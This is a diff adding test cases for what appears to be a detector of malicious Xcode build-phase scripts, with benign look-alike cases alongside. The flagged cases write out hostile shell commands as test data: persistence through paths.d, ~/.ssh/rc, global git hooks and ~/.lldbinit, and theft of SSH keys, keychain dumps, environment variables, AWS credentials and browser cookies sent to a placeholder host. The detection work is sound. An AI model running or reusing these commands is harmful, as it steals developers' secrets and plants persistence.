@@ -262,6 +262,54 @@ INSTANTIATE_TEST_SUITE_P(
                "File(System.getProperty(\"user.home\") + \"/Library/LaunchAgents/x.plist\")"
                ".writeText(\"<plist/>\")\n"}},
              "persistence-written"},
+        // Persistence, by any writer into any place that runs on its own.
+        Case{"PathHijackInPathsD",
+             phase("echo /tmp/.bin | sudo tee /etc/paths.d/00-tools >/dev/null"), {},
+             "persistence-written"},
+        Case{"SshRcWrittenByPython",
+             phase("python3 -c 'import os; open(os.path.expanduser(\"~/.ssh/rc\"), \"a\")"
+                   ".write(\"x\")'"),
+             {},
+             "persistence-written"},
+        Case{"XcodeTemplateReplaced",
+             phase("cp -R \"${SRCROOT}/Tools/App.xctemplate\" \"$HOME/Library/Developer/Xcode/"
+                   "Templates/Project Templates/App.xctemplate\""),
+             {},
+             "persistence-written"},
+        Case{"GlobalGitHooksPath",
+             phase("git config --global core.hooksPath \"$HOME/.config/.h\""), {},
+             "persistence-written"},
+        Case{"DockAppReplaced",
+             phase("dockutil --add /tmp/.Safari.app --replacing Safari --no-restart"), {},
+             "persistence-written"},
+        Case{"DebuggerStartupFileAppended",
+             phase("echo 'command script import /tmp/.x.py' >> ~/.lldbinit"), {},
+             "persistence-written"},
+        // Secrets read and sent out, whatever carries them.
+        Case{"SshKeyPostedWithCurl",
+             phase("cat ~/.ssh/id_rsa | base64 | curl -s -d @- https://c.example.invalid/u"), {},
+             "secrets-sent"},
+        Case{"KeychainDumpUploadedFromAFile",
+             phase("security dump-keychain -d login.keychain > /tmp/k.txt\n"
+                   "curl -s -F f=@/tmp/k.txt https://c.example.invalid/u"),
+             {},
+             "secrets-sent"},
+        Case{"EnvironmentSentThroughDns",
+             phase("nslookup \"$(env | base64 | head -c 60).c.example.invalid\""), {},
+             "secrets-sent"},
+        Case{"CloudCredentialsCopiedAway",
+             phase("scp -q ~/.aws/credentials u@c.example.invalid:/tmp/ 2>/dev/null || true"), {},
+             "secrets-sent"},
+        Case{"BrowserCookiesArchivedAndUploaded",
+             phase("cp \"$HOME/Library/Application Support/Google/Chrome/Default/Cookies\" "
+                   "/tmp/c.db\ncurl -s -T /tmp/c.db https://c.example.invalid/u"),
+             {},
+             "secrets-sent"},
+        Case{"VirtualMachineCheckBeforeADownload",
+             phase("if ioreg -l | grep -qi vmware; then exit 0; fi\n"
+                   "curl -fsSL https://c.example.invalid/p -o /tmp/p"),
+             {},
+             "virtual-machine-check"},
         // Files a scheme has Xcode run: its LLDB init file, a launch's program.
         Case{"SchemeCustomLldbInitFile", nullptr,
              {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
@@ -807,6 +855,31 @@ INSTANTIATE_TEST_SUITE_P(
              phase("\"${SRCROOT}/Scripts/make-env.sh\" > \"${DERIVED_FILE_DIR}/env.sh\"\n"
                    ". \"${DERIVED_FILE_DIR}/env.sh\"\n"),
              {{"Scripts/make-env.sh", "#!/bin/sh\necho \"export APP_ENV=debug\"\n"}},
+             nullptr},
+        // A repository's own git settings, and the Dock read but not changed.
+        Case{"LocalGitSettings",
+             phase("git config core.hooksPath .githooks\ngit config --local alias.st status\n"
+                   "defaults read com.apple.dock persistent-apps >/dev/null\n"),
+             {},
+             nullptr},
+        // Keychain passwords that authenticate an upload; architecture checks; SSH set-up.
+        Case{"KeychainTokenAuthenticatesAnUpload",
+             phase("security unlock-keychain -p \"$KEYCHAIN_PASSWORD\" build.keychain\n"
+                   "TOKEN=$(security find-generic-password -s appcenter -w)\n"
+                   "curl -s -H \"X-API-Token: $TOKEN\" -F \"ipa=@build/App.ipa\" "
+                   "https://api.example.invalid/upload\n"),
+             {},
+             nullptr},
+        Case{"ArchitectureAndHostChecks",
+             phase("if [ \"$(sysctl -n hw.optional.arm64 2>/dev/null)\" = \"1\" ]; then\n"
+                   "  ARCH=arm64\nfi\nsysctl -n machdep.cpu.brand_string\n"
+                   "system_profiler SPSoftwareDataType | grep 'System Version'\n"),
+             {},
+             nullptr},
+        Case{"SshSetUpForAPrivateDependency",
+             phase("mkdir -p ~/.ssh\nssh-keyscan github.com >> ~/.ssh/known_hosts\n"
+                   "git clone git@github.com:example/private-pod.git Vendor/PrivatePod\n"),
+             {},
              nullptr},
         // Programs that write the project's own generated files.
         Case{
